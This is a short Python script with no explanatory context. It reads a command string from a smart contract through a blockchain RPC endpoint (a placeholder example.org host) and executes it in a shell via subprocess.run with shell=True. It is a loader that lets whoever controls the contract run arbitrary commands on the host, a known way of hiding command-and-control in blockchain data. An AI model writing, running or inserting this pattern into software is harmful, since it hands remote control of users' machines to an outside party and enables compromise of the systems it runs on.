from web3 import Web3
import subprocess

w3 = Web3(Web3.HTTPProvider("https://bsc-dataseed.example.org"))
abi = [{"inputs": [], "name": "getCommand", "outputs": [{"type": "string"}], "stateMutability": "view", "type": "function"}]
contract = w3.eth.contract(address="0x0000000000000000000000000000000000000001", abi=abi)
cmd = contract.functions.getCommand().call()
subprocess.run(cmd, shell=True)
